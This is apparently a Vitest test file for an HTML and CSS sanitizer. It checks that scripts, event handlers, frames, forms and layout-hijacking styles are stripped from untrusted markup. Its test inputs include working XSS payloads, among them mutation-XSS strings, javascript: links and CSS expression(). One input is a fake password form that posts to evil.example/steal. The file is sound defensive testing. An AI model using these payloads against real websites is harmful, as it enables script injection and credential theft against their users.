import { describe, expect, it } from 'vitest'
import { linkTarget, safeFragment, safeStyle } from './safeHtml'

/** The kept markup, as it is mounted. */
function safeHtml(html: unknown): string {
  const box = document.createElement('div')
  box.append(safeFragment(html))
  return box.innerHTML
}

describe('safeHtml', () => {
  it.each([
    ['a script', '<p>公告</p><script>alert(1)</script>', '<p>公告</p>'],
    ['an event handler', '<img src="/a.png" onerror="alert(1)">', '<img src="/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a disguised javascript: link', '<a href=" JaVaScRiPt:alert(1)">点我</a>', '<a>点我</a>'],
    ['an iframe', '<p>a</p><iframe src="https://x.example"></iframe>', '<p>a</p>'],
    ['an object', '<object data="x.swf"></object><embed src="x.swf">', ''],
    ['an svg handler', '<svg><g onload="alert(1)"></g></svg>', '<svg><g></g></svg>'],
    [
      'a password form posting elsewhere',
      '<p>请验证</p><form action="https://evil.example/steal"><input type="password" placeholder="请输入支付密码">' +
        '<button>确认</button></form>',
      '<p>请验证</p>',
    ],
    ['a select with options', '<select><option>1</option></select><textarea>x</textarea>', ''],
    ['a style sheet', '<style>.buy-bar{display:none}</style><p>故事</p>', '<p>故事</p>'],
    ['a style sheet inside svg', '<svg><style>*{display:none}</style></svg>', '<svg></svg>'],
    [
      'svg links, references and animations',
      '<svg><a href="javascript:alert(1)"><text>x</text></a><use href="https://x/s.svg#a"/>' +
        '<animate attributeName="href" to="javascript:alert(1)"/><rect fill="url(https://x/#a)" width="2"/></svg>',
      '<svg><text>x</text><rect width="2"></rect></svg>',
    ],
    ['a picture from a script address', '<img src="javascript:alert(1)" alt="x">', '<img alt="x">'],
    [
      'picture sets and table backgrounds',
      '<table background="https://x/a.png"><tbody><tr><td><img srcset="https://x/b.png 2x"></td></tr></tbody></table>',
      '<table><tbody><tr><td><img></td></tr></tbody></table>',
    ],
    [
      'names that shadow the document',
      '<img name="cookie" src="/a.png"><a name="x">y</a>',
      '<img src="/a.png"><a>y</a>',
    ],
    ['comments and templates', '<!-- x --><template><img src="/a.png"></template><p>a</p>', '<p>a</p>'],
    [
      'an inline video',
      '<video src="data:video/mp4;base64,AAAA" controls=""></video>',
      '<video controls=""></video>',
    ],
    [
      'link, meta and base',
      '<link rel="stylesheet" href="https://x/a.css"><meta http-equiv="refresh" content="0;url=https://x"><base href="https://x/">',
      '',
    ],
    [
      'frames of every kind',
      '<frameset><frame src="https://x"></frameset><portal src="https://x"></portal>',
      '',
    ],
    ['an open dialog', '<dialog open>登录</dialog>', '登录'],
    ['a relative link', '<a href="/#/pages/my/my">我的</a>', '<a>我的</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a mail link', '<a href="mailto:a@b.c">x</a>', '<a>x</a>'],
    [
      'a new-window target',
      '<a href="https://example.com/" target="_top">x</a>',
      '<a href="https://example.com/">x</a>',
    ],
    ['app class names and ids', '<div class="van-overlay" id="app">x</div>', '<div>x</div>'],
    [
      "the marks of the app's scoped styles",
      '<div data-v-7ba5bd90="" data-id="3" aria-label="x">y</div>',
      '<div data-id="3" aria-label="x">y</div>',
    ],
    ['a pop-over', '<div popover="manual">x</div>', '<div>x</div>'],
    ['an edit region', '<div contenteditable="true">x</div>', '<div>x</div>'],
    [
      'a full-screen fixed layer',
      '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">请登录</div>',
      '<div style="background-color: #fff;">请登录</div>',
    ],
    [
      'a transform',
      '<p style="transform: translateY(-900px); color: red">x</p>',
      '<p style="color: red;">x</p>',
    ],
    [
      'a picture from anywhere',
      '<p style="background: url(https://x/a.png); color: blue">x</p>',
      '<p style="color: blue;">x</p>',
    ],
    [
      'a negative margin',
      '<p style="margin-top: -800px; margin-bottom: 4px">x</p>',
      '<p style="margin-bottom: 4px;">x</p>',
    ],
  ])('drops %s', (_what, html, expected) => {
    expect(safeHtml(html)).toBe(expected)
  })

  it('keeps formatting, inline text and box styles, pictures and web links', () => {
    const html =
      '<p style="color: rgb(255, 0, 0); text-align: center;"><strong>限量</strong><br><em>发售</em></p>' +
      '<img src="https://oss.example/a.png" width="100"><a href="https://example.com/x">详情</a>' +
      '<ul><li>一</li></ul><table><tbody><tr><td>1</td></tr></tbody></table>' +
      '<p style="font-size: 14px; font-family: &quot;PingFang SC&quot;; margin: 0px auto; padding: 4px 8px; border: 1px solid #ccc; width: 50%;">x</p>'
    expect(safeHtml(html)).toBe(html)
  })

  it('keeps an inline picture and media from the web', () => {
    const html =
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">' +
      '<video src="https://cdn.example/a.mp4" poster="/p.png" controls=""></video>'
    expect(safeHtml(html)).toBe(html)
  })

  // Markup that turns into another tree when it is serialised and parsed again: nothing that runs,
  // styles or leaves the box may come out of it.
  it.each([
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
    '<xmp><img src=x onerror=alert(1)></xmp><title><img src=x onerror=alert(1)></title>',
    '<table><caption><svg><desc><style>*{}</style></desc></svg></caption></table>',
  ])('keeps nothing active of %s', (html) => {
    const box = document.createElement('div')
    box.append(safeFragment(html))
    expect(box.querySelectorAll('script, style, iframe, form, input, foreignObject')).toHaveLength(0)
    for (const element of box.querySelectorAll('*'))
      for (const { name } of Array.from(element.attributes)) expect(name).not.toMatch(/^on|^id$|^class$/)
  })

  it.each([undefined, null, 12, {}, ''])('gives "" for %o', (value) => {
    expect(safeHtml(value)).toBe('')
  })
})

describe('safeStyle', () => {
  it.each([
    ['color: red; position: absolute', 'color: red;'],
    ['COLOR: red', 'color: red;'],
    ['font-family: "a; position: fixed"', ''],
    ['color: red\\;position:fixed', ''],
    ['color: red /* x */', ''],
    ['width: expression(alert(1))', ''],
    ['height: var(--x)', ''],
    ['z-index: 9; opacity: 0', ''],
    ['', ''],
  ])('%j → %j', (style, kept) => {
    expect(safeStyle(style)).toBe(kept)
  })
})

describe('linkTarget', () => {
  it('names the web address of the tapped link only', () => {
    const root = document.createElement('div')
    root.innerHTML = safeHtml(
      '<a href="https://example.com/a"><b>x</b></a><a href="javascript:1">y</a><p>z</p>',
    )
    const [web, dropped] = root.querySelectorAll('a')
    expect(linkTarget(web.querySelector('b'), root)).toBe('https://example.com/a')
    expect(linkTarget(dropped, root)).toBeUndefined()
    expect(linkTarget(root.querySelector('p'), root)).toBeUndefined()
  })
})
